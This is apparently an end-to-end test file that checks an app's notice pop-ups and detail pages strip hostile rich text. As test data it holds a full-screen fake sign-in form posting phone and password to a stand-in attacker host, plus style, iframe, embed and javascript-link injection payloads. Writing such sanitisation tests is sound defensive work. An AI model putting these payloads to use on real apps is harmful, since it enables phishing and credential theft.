import { expect, test, type AppDriver } from './support'
import { signInWithoutPopups } from './entries'

const POPUPS = '/sass-agent/publish/agent/popupWindowsInfoList'
const DETAIL = '/sass-agent/publish/agent/infoDetailById'
const EVIL = 'https://evil.example'

/** A notice drawn as a full-screen "登录已过期" sign-in, posting what is typed to another site. */
const PHISHING =
  '<p>系统通知</p><div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">' +
  `<h2>登录已过期</h2><form action="${EVIL}/steal" method="post">` +
  '<input name="phone" placeholder="手机号"><input name="password" type="password" placeholder="密码">' +
  '<button type="submit">重新登录</button></form></div>'

/** Every other payload of a hostile author, and the service's own ways of writing pictures. */
const PAYLOADS = [
  '<style>.page-frame__nav,.tab-bar{display:none!important}</style>',
  `<form action="${EVIL}/f"><p>表单里的字</p></form>`,
  '<p>输入框<input value="x"><textarea>t</textarea><select><option>o</option></select><button>按钮</button></p>',
  `<iframe src="${EVIL}/frame"></iframe><object data="${EVIL}/o.swf"></object><embed src="${EVIL}/e.swf">`,
  '<p style="position:fixed;bottom:0;z-index:10;color:#b00;">固定在底部的字</p>',
  `<p><a href="https://www.lanxi-charge.com/news">官网新闻</a></p>`,
  '<p><a href="javascript:location.href=\'https://evil.example/js\'">脚本链接</a></p>',
  '<p><a href="/pages/index/index">站内链接</a></p>',
  '<p style="width:640px;color:#333;">宽度固定的段落</p>',
  '<img src="https://files.lanxi.test/notice-1.png" style="width:900px" width="900" height="400">',
].join('')

/** Requests to the hostile site, and navigations of the app's own window, from before the app starts. */
async function watchLeaks(app: AppDriver): Promise<{ outside: string[]; navigations: string[] }> {
  const outside: string[] = []
  const navigations: string[] = []
  const page = await app.preparePage()
  page.on('request', (request) => {
    if (request.url().startsWith(EVIL)) outside.push(request.url())
  })
  page.on('framenavigated', (frame) => {
    if (frame === page.mainFrame()) navigations.push(frame.url())
  })
  return { outside, navigations }
}

/** Elements of the rich text that could collect input or leave their box. */
function escapees(app: AppDriver) {
  return app.page.locator('.rich-text').evaluateAll((boxes) =>
    boxes.flatMap((box) =>
      [...box.querySelectorAll('*')]
        .filter((el) => /^(FORM|INPUT|BUTTON|TEXTAREA|SELECT|STYLE|IFRAME|OBJECT|EMBED)$/.test(el.tagName) || ['fixed', 'absolute', 'sticky'].includes(getComputedStyle(el).position))
        .map((el) => el.outerHTML.slice(0, 80)),
    ),
  )
}

test.describe('rich text from the service', () => {
  test('a pop-up notice cannot draw a fake sign-in over the home tab', async ({ app }) => {
    const leaks = await watchLeaks(app)
    await app.page.addInitScript(
      ({ path, content }) => {
        let control: { answer(path: string, body: unknown, status?: number, times?: number): void } | undefined
        Object.defineProperty(window, '__fakeService', {
          configurable: true,
          get: () => control,
          set: (value: typeof control) => {
            control = value
            value?.answer(path, { code: '0000', data: [{ id: 91, infoId: 9001, title: '系统通知', content }] }, 200, 1)
          },
        })
      },
      { path: POPUPS, content: PHISHING },
    )
    await app.signIn()
    const modal = app.page.locator('[data-test="notice-modal"]:visible')
    await expect(modal).toContainText('登录已过期')
    expect(await escapees(app)).toEqual([])
    await expect(modal.locator('input')).toHaveCount(0)
    await app.expectAccessible()
    await app.screenshot('rich-text-phishing')
    // The modal's own button is not covered: the notice is acknowledged as usual.
    await modal.locator('[data-test="notice-ok"]').click()
    await expect(modal).toHaveCount(0)
    expect(leaks.outside).toEqual([])
    expect(leaks.navigations.every((url) => new URL(url).origin === new URL(app.page.url()).origin)).toBe(true)
  })

  test('a notice detail keeps its text and pictures, drops every payload, and opens web links in the browser', async ({ app }) => {
    const leaks = await watchLeaks(app)
    await signInWithoutPopups(app)
    await app.top().locator('[data-test="notice-more"]').click()
    await app.expectTop('pages/noticeList/noticeList')
    await app.service.answer(DETAIL, { code: '0000', data: { title: '新闻', publishDate: '2025-10-01 09:00:00', content: PAYLOADS } })
    await app.top().locator('[data-test="notice-row"]').first().locator('[data-test="notice-detail"]').click()
    await app.expectTop('pages/noticeDetail/noticeDetail')
    const content = app.top().locator('[data-test="detail-content"]')
    await expect(content).toContainText('宽度固定的段落')
    await expect(content).toContainText('固定在底部的字')
    expect(await escapees(app)).toEqual([])
    // The style sheet of the notice restyles nothing.
    await expect(app.top().locator('.page-frame__nav')).toBeVisible()
    const image = content.locator('img')
    await expect(image).toHaveAttribute('src', 'https://files.lanxi.test/notice-1.png')
    const fits = await image.evaluate((img) => img.getBoundingClientRect().width <= img.closest('[data-test="detail-content"]')!.clientWidth)
    expect(fits).toBe(true)
    await app.expectAccessible()
    await app.screenshot('rich-text-detail')

    const address = app.page.url()
    await content.getByRole('link', { name: '官网新闻' }).click()
    expect((await app.phone.log()).openedUrls).toEqual(['https://www.lanxi-charge.com/news'])
    await content.getByText('脚本链接').click()
    await content.getByText('站内链接').click()
    expect((await app.phone.log()).openedUrls).toHaveLength(1)
    await app.expectTop('pages/noticeDetail/noticeDetail')
    expect(app.page.url()).toBe(address)
    expect(leaks.outside).toEqual([])
    expect(leaks.navigations).toHaveLength(1)
  })
})
